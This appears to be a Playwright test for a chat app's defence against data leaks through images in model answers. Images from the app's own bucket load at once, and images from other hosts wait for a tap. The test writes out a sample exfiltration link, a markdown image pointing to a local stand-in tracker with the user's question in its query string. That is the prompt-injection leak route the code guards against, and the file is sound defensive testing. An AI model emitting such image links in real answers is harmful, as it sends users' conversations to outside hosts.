// A model's answer with images: one from the backend's own bucket loads at
// once; one from any other host (the usual way a prompt-injected answer leaks
// a conversation) asks nothing of that host until the user taps it.
import { readFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Locator } from '@playwright/test';
import { appForm, postForm, type UploadCredential } from '../server/test/upload.ts';
import { test as base, expect, startBackend, type Backend, inApp } from './fixtures.ts';

const PHOTO = readFileSync(new URL('./assets/photo.png', import.meta.url));

interface Peer {
  url: string;
  server: Server;
}

async function listen(server: Server): Promise<Peer> {
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  return { server, url: `http://127.0.0.1:${(server.address() as AddressInfo).port}/` };
}

const close = (peer: Peer) =>
  new Promise((resolve) => {
    peer.server.closeAllConnections();
    peer.server.close(resolve);
  });

/** Another host: every request it gets is recorded, and it answers with the photo. */
const trackerRequests: string[] = [];
/** The text the model answers with; each test sets it. */
let answer = '';

const test = base.extend<object, { tracker: Peer; backend: Backend }>({
  tracker: [
    // eslint-disable-next-line no-empty-pattern
    async ({}, use) => {
      const tracker = await listen(
        createServer((req, res) => {
          trackerRequests.push(req.url ?? '');
          res.writeHead(200, { 'Content-Type': 'image/png', 'Access-Control-Allow-Origin': '*' });
          res.end(PHOTO);
        }),
      );
      await use(tracker);
      await close(tracker);
    },
    { scope: 'worker' },
  ],
  // The stand-in answers through an upstream model that says `answer`.
  backend: [
    // eslint-disable-next-line no-empty-pattern
    async ({}, use) => {
      const model = await listen(
        createServer((req, res) => {
          req.resume();
          req.on('end', () => {
            res.writeHead(200, { 'Content-Type': 'text/event-stream' });
            const delta = { choices: [{ index: 0, delta: { content: answer } }] };
            res.end(`data: ${JSON.stringify(delta)}\n\ndata: [DONE]\n\n`);
          });
        }),
      );
      const backend = await startBackend({
        upstream: { baseUrl: `${model.url}v1/`, models: [{ key: 'test-model', name: 'Test' }] },
      });
      await use(backend);
      await backend.server.close();
      await close(model);
    },
    { scope: 'worker' },
  ],
});

/** A photo in the stand-in's bucket, uploaded as the app does; its public address. */
async function photoInBucket(backend: Backend): Promise<string> {
  const token = await backend.signIn();
  const response = await fetch(new URL('client/oss/token', backend.url), {
    headers: { Token: `jwt ${token}` },
  });
  const { oss_security_token: credential } = (await response.json()) as {
    oss_security_token: UploadCredential;
  };
  const key = `${credential['dir']}${Date.now()}-0f3c9a7e5b1d4c2a8e6f0b9d7c5a3e1f.png`;
  const fields = appForm(credential, key);
  fields[fields.length - 1] = ['file', new File([PHOTO], 'photo.png', { type: 'image/png' })];
  const upload = await postForm(credential['host'] ?? '', fields);
  expect(upload.status).toBe(200);
  return `${credential['host']}${key}`;
}

/** The address of a shown image once it has loaded. */
const loadedSource = (image: Locator) =>
  image.evaluate((element: HTMLImageElement) => (element.naturalWidth > 0 ? element.src : null));

test('an answer’s image from another host waits for a tap; one from the bucket loads at once', async ({
  signedInApp: page,
  backend,
  tracker,
}) => {
  const photo = await photoInBucket(backend);
  const trackerHost = `localhost:${new URL(tracker.url).port}`;
  const leak = `http://${trackerHost}/pixel.png?q=what-the-user-asked`;
  answer = `Your photo:\n\n![photo](${photo})\n\nAnd this:\n\n![chart](${leak})\n`;
  const bucketRequests: string[] = [];
  const askedOfTracker: string[] = [];
  page.on('requestfinished', (request) => {
    if (request.url() === photo) bucketRequests.push(request.url());
  });
  page.on('request', (request) => {
    if (new URL(request.url()).host === trackerHost) askedOfTracker.push(request.url());
  });

  await page.goto('/home');
  await page.locator('.input-area__field').fill('What did I ask?');
  await page.locator('.input-area__send').click();
  const reply = inApp(page).locator('.ai-bubble').last();
  await expect(reply.locator('.ai-bubble__actions')).toBeVisible({ timeout: 15_000 });

  // The bucket's photo is there without a tap.
  const shown = reply.locator('.md-image__img');
  await expect.poll(() => loadedSource(shown.first())).toBe(photo);
  expect(bucketRequests).toEqual([photo]);

  // The other host is named, and has heard nothing, though the photo drawn
  // with it has been asked for and has come.
  const waiting = reply.locator('.md-image--waiting');
  await expect(waiting).toHaveText(trackerHost);
  expect(askedOfTracker).toEqual([]);
  expect(trackerRequests).toEqual([]);

  // A tap asks it once, and shows its image.
  await waiting.click();
  await expect(shown).toHaveCount(2);
  await expect.poll(() => loadedSource(shown.nth(1))).toMatch(/^blob:/);
  expect(trackerRequests).toEqual(['/pixel.png?q=what-the-user-asked']);
});
